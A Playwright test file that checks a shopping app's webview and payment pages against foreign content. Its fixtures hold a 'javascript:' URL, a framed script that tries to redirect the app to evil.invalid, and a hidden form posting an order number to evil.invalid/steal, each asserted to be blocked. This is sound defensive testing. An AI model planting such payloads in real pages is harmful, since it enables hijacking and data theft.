/*
 * Checks how the app shows foreign pages in a frame and how it hands a payment over to the
 * cashier. Requests are intercepted inside the browser: chosen foreign hosts get a canned answer
 * or are cut off, and `reachCashier` connects the cashier address the app expects with the one in
 * use. Routes, listeners and init scripts are set up before the navigation they are meant to
 * observe. What they see collects in arrays, and a check that such an array is empty comes after a
 * visible sign that the page has got far enough for the event to have happened.
 */
import type { Page } from '@playwright/test'
import { expect, test, topRoute } from './support'

/**
 * Has to be set for the cashier tests: `Number(undefined)` is NaN, which would end up as text in
 * the addresses built below.
 */
const cashierPort = Number(process.env.E2E_CASHIER_PORT)

/**
 * The built app looks for the cashier on the port after its own; in these runs the cashier listens on
 * a port of its own, so requests to the expected address are answered from the real one.
 */
async function reachCashier(page: Page, appBase: string) {
  const app = new URL(appBase)
  // An app on port 5000 is expected to have its cashier on 5001. `appBase` must name its port,
  // since for a default port `URL.port` is an empty string and the sum would be 1.
  const expected = `${app.protocol}//${app.hostname}:${Number(app.port) + 1}`
  const real = `${app.protocol}//${app.hostname}:${cashierPort}`
  await page.route(`${expected}/**`, async (route) => {
    // `replace` with a string changes the first match, here the start of the address, so the same
    // text later in a query stays. The fetch is made outside the page, which goes on seeing the
    // expected address.
    const response = await route.fetch({ url: route.request().url().replace(expected, real) })
    await route.fulfill({ response })
  })
  // Pages answered this way count as outside the local network, which may not then open a loopback
  // address itself; the cashier's own addresses are answered the same way.
  await page.route(`${real}/**`, async (route) => route.fulfill({ response: await route.fetch() }))
  return { expected, real }
}

/** Records, across navigations, any attempt of the cashier's HTML to run its own code. */
async function watchCashierCode(page: Page): Promise<string[]> {
  // Returned while still empty and filled by the listener later, so tests read it at the end. The
  // function has to be called before the first navigation for the init script to take effect
  // there.
  const ran: string[] = []
  page.on('console', (m) => m.text().startsWith('cashier-code-ran') && ran.push(m.text()))
  await page.addInitScript(() =>
    Object.defineProperty(window, '__cashierScript', {
      // The setter fires when a script assigns `window.__cashierScript`. Its console message
      // reaches the listener above from frames as well and survives the page being replaced, which
      // a variable in the page would not.
      set: (v) => console.log('cashier-code-ran', v),
      configurable: true,
    }),
  )
  return ran
}

async function newOrder(page: Page, token: string): Promise<string> {
  const res = await page.request.post('/api/orderBox', {
    headers: { Authorization: `Bearer ${token}` },
    data: { box_id: 104, suit_id: 10401, num: 1, is_balance: 0, cid: 0 },
  })
  const body = await res.json()
  // Stops here with a clear mismatch if the order was refused; otherwise a missing order number
  // would surface much later in a pay page.
  expect(body.code).toBe(1)
  return body.data.order_no
}

/** A fresh order of the stand's user, with the cashier reachable and its code watched. */
async function cashierOrder(page: Page, stand: { token(): Promise<string> }, appBase: string) {
  // Routes and watcher come first and the caller navigates afterwards. The token is returned too,
  // because the pay pages receive it in their address.
  const { expected } = await reachCashier(page, appBase)
  const ran = await watchCashierCode(page)
  const token = await stand.token()
  const orderNo = await newOrder(page, token)
  return { expected, ran, token, orderNo }
}

test.describe('web page', () => {
  test('shows an encoded address with its own query whole', async ({ page, baseURL }) => {
    // Contains `?`, `&` and `#` on purpose: unencoded, they would mix with the query of the app's
    // own route and the address would arrive cut.
    const address = `${baseURL}/static/image/banner.png?size=2&from=ad#top`
    await page.goto(`/#/pages/webview/webview?url=${encodeURIComponent(address)}`)
    await expect(page.locator('iframe')).toHaveAttribute('src', address)
    // The attribute shows what the app asked for; the frame list shows that the browser really
    // went there.
    await expect.poll(() => page.frames().map((f) => f.url())).toContain(address)
  })

  test('shows nothing for a script address', async ({ page }) => {
    let dialogs = 0
    // Once a dialog listener exists, Playwright no longer dismisses dialogs by itself, so the
    // handler does it after counting; an open dialog would block the page.
    page.on('dialog', (d) => (dialogs++, d.dismiss()))
    await page.goto(`/#/pages/webview/webview?url=${encodeURIComponent('javascript:alert(1)')}`)
    await expect.poll(() => topRoute(page)).toBe('/pages/webview/webview')
    // Without this wait the count of 0 could pass before the page has rendered at all. Attached is
    // enough, as an element with nothing in it may have no size and count as invisible.
    await expect(page.locator('.webview')).toBeAttached()
    await expect(page.locator('iframe')).toHaveCount(0)
    expect(dialogs).toBe(0)
  })

  test('with an ad slot shows the entry it names', async ({ page, stand }) => {
    await stand.script({
      path: 'ad',
      data: [
        { image: '/static/image/a.png', url: 'https://a.invalid/', way: 2 },
        { image: '/static/image/b.png', url: 'https://b.invalid/', way: 2 },
        { image: '/static/image/c.png', url: 'https://c.invalid/page?x=1', way: 2 },
      ],
    })
    await page.goto('/#/pages/webview/webview?types=1&e=2')
    // `e=2` is a zero-based index, so the third entry is shown. `types=1` from the address goes
    // out as the number 1 in `type`.
    await expect(page.locator('iframe')).toHaveAttribute('src', 'https://c.invalid/page?x=1')
    expect((await stand.requests('ad')).at(-1)?.body).toEqual({ type: 1 })
  })
})

test.describe('a framed foreign page', () => {
  test('cannot navigate the app, on load or after a tap inside it', async ({ page }) => {
    const foreign = 'https://frame.invalid/page'
    const tried: string[] = []
    // The framed page reports its attempts through the console, prefixed so that other messages
    // are ignored.
    page.on('console', (m) => m.text().startsWith('framed:') && tried.push(m.text()))
    const reachedElsewhere: string[] = []
    // Gives the navigation a real destination: had it succeeded, the address would be recorded
    // here and a page would load in place of the app.
    await page.route('https://evil.invalid/**', (route) => {
      reachedElsewhere.push(route.request().url())
      return route.fulfill({ contentType: 'text/html', body: '<p>taken over</p>' })
    })
    await page.route(`${foreign}**`, (route) =>
      route.fulfill({
        contentType: 'text/html',
        body: `<!doctype html><link rel="icon" href="data:,"><button id="go">go</button><script>
          function away(how) {
            try { top.location = 'https://evil.invalid/' + how; console.log('framed:' + how + ':done') }
            catch (e) { console.log('framed:' + how + ':blocked') }
          }
          away('load')
          document.getElementById('go').onclick = () => away('tap')
        </script>`,
      }),
    )
    await page.goto(`/#/pages/webview/webview?url=${encodeURIComponent(foreign)}`)
    const appUrl = page.url()
    // Either outcome, done or blocked, is accepted, since this merely waits until the attempt was
    // made. Whether it had any effect is checked below.
    await expect.poll(() => tried).toContainEqual(expect.stringMatching(/^framed:load:/))
    // Tried separately because browsers can allow a frame to navigate the top window after a user
    // gesture where they refuse it on load.
    await page.frameLocator('iframe').locator('#go').tap()
    await expect.poll(() => tried).toContainEqual(expect.stringMatching(/^framed:tap:/))

    expect(page.url()).toBe(appUrl)
    expect(await topRoute(page)).toBe('/pages/webview/webview')
    await expect(page.locator('iframe')).toHaveAttribute('src', foreign)
    expect(reachedElsewhere).toEqual([])
  })
})

test.describe('payment forms', () => {
  const foreignForm =
    '<form action="https://evil.invalid/steal" method="POST"><input type="hidden" name="order_no" value="KM1"></form>'

  test('the payment test page refuses a form that posts to a foreign host', async ({ page, stand }) => {
    const posted: string[] = []
    await page.route(
      'https://evil.invalid/**',
      (route) => (posted.push(route.request().url()), route.abort()),
    )
    // The stand answers the pay call with this form as its data, so the page has a complete form
    // in hand and must decline to submit it.
    await stand.script({ path: 'pay', data: foreignForm })
    await page.goto('/#/pages/pay/pay')
    // Awaited first: an empty `posted` means something once the page has dealt with the answer.
    await expect(page.getByText('支付失败')).toBeVisible()
    expect(posted).toEqual([])
    expect(await topRoute(page)).toBe('/pages/pay/pay')
    expect((await stand.requests('pay')).length).toBe(1)
  })

  test('the cashier page refuses a form that posts to a foreign host', async ({ page, stand, baseURL }) => {
    const { expected } = await reachCashier(page, baseURL!)
    const posted: string[] = []
    await page.route(
      'https://evil.invalid/**',
      (route) => (posted.push(route.request().url()), route.abort()),
    )
    // Registered after `reachCashier` because Playwright tries the newest matching route first;
    // the other way round, the general route would pass this call on to the cashier.
    await page.route(`${expected}/api/pay`, (route) =>
      route.fulfill({ contentType: 'text/html', body: `<html><body>${foreignForm}</body></html>` }),
    )
    await page.goto(`/#/pages/pay/payH5?token=${await stand.token()}&order_no=KM1&pay_id=3`)
    await expect(page.getByText('支付失败')).toBeVisible()
    expect(posted).toEqual([])
    expect(await topRoute(page)).toBe('/pages/pay/payH5')
  })
})

test.describe('H5 cashier', () => {
  test('the cashier page submits the rebuilt form to the answered address; the reply runs nothing', async ({
    page,
    stand,
    baseURL,
  }) => {
    const { expected, ran, token, orderNo } = await cashierOrder(page, stand, baseURL!)
    const payCalls: { auth: string | undefined; body: unknown }[] = []
    page.on('request', (r) => {
      // The method check leaves out other requests to the same address, such as a CORS preflight.
      if (r.url() === `${expected}/api/pay` && r.method() === 'POST')
        payCalls.push({ auth: r.headers().authorization, body: r.postDataJSON() })
    })
    // Set up before the navigation, since the page submits the form without any click and the
    // request could otherwise be missed.
    const submitted = page.waitForRequest((r) => r.url().endsWith('/sandbox/cashier'))

    await page.goto(`/#/pages/pay/payH5?token=${token}&order_no=${orderNo}&pay_id=3`)
    const form = await submitted
    expect(form.method()).toBe('POST')
    // The form goes to the cashier's own port, not to the expected one the pay call used, so the
    // target was taken from the answer.
    expect(new URL(form.url()).port).toBe(String(cashierPort))
    // Comparing the whole object means that an extra or missing field fails too. A form without a
    // body becomes an empty object.
    expect(Object.fromEntries(new URLSearchParams(form.postData() ?? ''))).toEqual({
      order_no: orderNo,
      total_amount: '9.90',
      pay_id: '3',
    })
    // The token in the page's address has become the bearer header, and the order was sent to the
    // cashier once.
    expect(payCalls).toEqual([{ auth: `Bearer ${token}`, body: { pay_id: '3', order_no: orderNo } }])
    await expect(page.getByText('模拟收银台')).toBeVisible()
    expect(ran).toEqual([])
  })

  test('the app H5 pay page opens the cashier for the order and the payment goes through', async ({
    page,
    stand,
    baseURL,
  }) => {
    const { expected, ran, token, orderNo } = await cashierOrder(page, stand, baseURL!)

    await page.goto(`/#/pages/webview/appH5Pay?token=${token}&order_no=${orderNo}&pay_id=3`)
    const frame = page.locator('iframe')
    // The frame points to the expected cashier port and passes token, order number and pay id on
    // in its own hash route.
    await expect(frame).toHaveAttribute(
      'src',
      `${expected}/h5/#/pay/payH5?token=${token}&order_no=${encodeURIComponent(orderNo)}&pay_id=3`,
    )
    // A frame locator is resolved at each use, so it keeps working while the frame moves from the
    // pay page to the cashier and on to the final page.
    const cashier = page.frameLocator('iframe')
    await expect(cashier.getByText('模拟收银台')).toBeVisible()
    await cashier.getByRole('button', { name: '确认支付' }).click()
    await expect(cashier.getByText('支付完成，请返回应用')).toBeVisible()
    // The text in the frame is just the cashier's word; this asks the app's API whether the order
    // counts as paid, after the frame has reported completion.
    const result = await page.request.post('/api/payResult', {
      headers: { Authorization: `Bearer ${token}` },
      data: { order_no: orderNo },
    })
    expect((await result.json()).code).toBe(1)
    expect(ran).toEqual([])
  })
})
